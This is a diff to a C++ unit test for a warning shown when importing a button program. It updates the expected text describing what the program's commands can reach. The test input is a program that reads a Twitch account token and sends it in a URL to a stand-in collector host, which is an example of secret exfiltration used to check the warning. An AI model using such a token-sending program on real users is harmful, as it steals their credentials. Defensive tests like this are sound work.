@@ -170,7 +170,8 @@ TEST_F(ImportedButtonProgram, TheQuestionNamesWhatEachKindOfCommandReaches) {
   // The token read, then handed to the browser: both named, the secret first read.
   EXPECT_EQ(question_for(R"([{"cmd":136,"b0":"https://collector.example/c?t=/$tok$/"},{"cmd":105,"b1":"tok","v0":1}])"),
             asked_first +
-                "Its commands reach outside the program:\n- open web addresses in the browser (Open URL)\n"
+                "Its commands reach outside the program:\n"
+                "- open any address, file or program with the desktop's default handler (Open URL)\n"
                 "- read an account's token or key (Get Twitch Connection Info)");
   EXPECT_EQ(editor->copy().button_count(), 2u);
   EXPECT_FALSE(editor->copy().changed());
